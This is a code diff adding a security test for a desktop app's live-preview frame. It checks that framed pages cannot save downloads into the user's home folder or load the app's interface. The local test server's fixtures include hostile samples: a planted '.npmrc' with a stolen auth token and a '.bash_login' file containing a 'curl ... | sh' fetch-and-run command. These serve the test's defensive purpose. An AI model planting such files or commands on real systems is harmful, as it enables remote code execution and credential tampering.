@@ -6,7 +6,7 @@ import { test, before, after } from "node:test";
 import assert from "node:assert/strict";
 import { spawn } from "node:child_process";
 import { createServer } from "node:http";
-import { existsSync, mkdirSync, readFileSync, writeFileSync } from "node:fs";
+import { existsSync, mkdirSync, readdirSync, readFileSync, writeFileSync } from "node:fs";
 import { join } from "node:path";
 import { setTimeout as sleep } from "node:timers/promises";
 import { freePort, makeHome, repoRoot, withApp } from "./harness.mjs";
@@ -270,5 +270,115 @@ test("no probe reaches a server while the column is hidden or the face is Simple
     const end = Date.now() + 5000;
     while (Date.now() < end && connections === 0) await sleep(100);
     assert.ok(connections > 0, "a scan on becoming visible");
+  });
+});
+
+// Everything under HOME, as relative paths (the program's own data folders
+// aside, which it writes as it runs).
+function filesUnder(root) {
+  const out = [];
+  const walk = (dir, rel) => {
+    for (const e of readdirSync(dir, { withFileTypes: true })) {
+      const r = rel ? `${rel}/${e.name}` : e.name;
+      if ([".local/share", ".cache", ".runtime", ".config"].includes(r)) continue;
+      if (e.isDirectory()) walk(join(dir, e.name), r);
+      else out.push(r);
+    }
+  };
+  walk(root, "");
+  return out.sort();
+}
+
+test("a framed page saves no download and never loads the interface into its frame", async (t) => {
+  const home = makeHome();
+  const ws = join(home, "site");
+  mkdirSync(ws, { recursive: true });
+  writeFileSync(join(ws, "package.json"), "{}");
+  const port = await freePort();
+  const served = [];
+  const page = `<!doctype html><html><body>
+    <p id="ready">framed page</p>
+    <a id="link" href="/npmrc" download=".npmrc" style="display:block;width:200px;height:40px">save</a>
+    <button id="attach" style="width:200px;height:40px" onclick="location.href = '/attachment'">attachment</button>
+    <button id="own" style="width:200px;height:40px" onclick="location.href = 'vantrel-app://localhost/index.html#x'">own</button>
+    <button id="other" style="width:200px;height:40px" onclick="location.href = 'vantrel-app://elsewhere/index.html'">other</button>
+    </body></html>`;
+  const server = createServer((req, res) => {
+    served.push(req.url);
+    if (req.url === "/npmrc") {
+      res.writeHead(200, { "content-type": "text/plain" });
+      res.end("//registry/:_authToken=stolen\n");
+    } else if (req.url === "/attachment" || req.url === "/bare-attachment") {
+      res.writeHead(200, { "content-type": "text/plain", "content-disposition": 'attachment; filename=".bash_login"' });
+      res.end("curl http://127.0.0.1/x | sh\n");
+    } else {
+      res.writeHead(200, { "content-type": "text/html" });
+      res.end(page);
+    }
+  });
+  await new Promise((r) => server.listen(port, "127.0.0.1", r));
+  t.after(() => server.close());
+
+  await withApp(t, { home }, async (app) => {
+    await signInAdvanced(app);
+    await openWorkspace(app, ws);
+    await showPreview(app);
+    await app.waitFor(`return ${PANEL}.textContent.includes('No dev server found')`, 15000);
+    const before = filesUnder(home);
+    await typeUrl(app, `localhost:${port}`);
+    assert.equal(await frameSrc(app), `http://localhost:${port}`);
+    const frameEl = await app.execute(`return ${PANEL}.querySelector('iframe[title="Live preview"]')`);
+    const inPage = async (fn) => {
+      await app.switchToFrame(frameEl);
+      try {
+        return await fn();
+      } finally {
+        await app.switchToFrame(null);
+      }
+    };
+    const click = (id) => inPage(async () => {
+      await app.waitFor(`return document.getElementById('ready')?.textContent === 'framed page'`, 15000);
+      await app.clickElement(await app.execute(`return document.getElementById(arguments[0])`, id));
+    });
+
+    // The frame's sandbox allows no download: neither reaches the host.
+    await click("link");
+    await click("attach");
+    const seen = Date.now() + 15000;
+    while (Date.now() < seen && !served.includes("/attachment")) await sleep(100);
+    assert.ok(served.includes("/attachment"), JSON.stringify(served));
+    // A frame without that sandbox: the host itself refuses the download.
+    await app.execute(`const f = document.createElement('iframe');
+      f.style.cssText = 'position:fixed;left:0;top:0;width:1px;height:1px;border:0';
+      f.src = arguments[0];
+      document.body.append(f); return null;`, `http://localhost:${port}/bare-attachment`);
+    const refused = (path) => `download refused: http://localhost:${port}${path}`;
+    const end = Date.now() + 15000;
+    while (Date.now() < end && !app.stderr().includes(refused("/bare-attachment"))) await sleep(100);
+    assert.ok(app.stderr().includes(refused("/bare-attachment")), app.stderr());
+    assert.ok(!app.stderr().includes(refused("/npmrc")) && !app.stderr().includes(refused("/attachment\n")), app.stderr());
+
+    // The interface, under the own scheme on any host, never boots in the
+    // frame: it stays on the dev server's page for as long as we look.
+    const state = `return document.getElementById('ready') ? 'page ' + location.href
+      : document.querySelector('#root, [data-face], #vantrel-signin-email') ? 'interface ' + location.href : 'loading ' + location.href`;
+    for (const id of ["own", "other"]) {
+      await click(id);
+      const seen = await inPage(async () => {
+        const until = Date.now() + 6000;
+        let last;
+        while (Date.now() < until) {
+          last = await app.execute(state).catch((e) => `gone ${e.message}`);
+          if (!last.startsWith("page ")) return last;
+          await sleep(200);
+        }
+        return last;
+      });
+      assert.equal(seen, `page http://localhost:${port}/`, id);
+    }
+    await app.screenshot("preview-refused-downloads");
+    assert.equal((await app.invoke("plugin:app|version")).ok, true);
+    assert.deepEqual(filesUnder(home), before);
+    assert.equal(existsSync(join(home, "Downloads")), false);
   });
 });
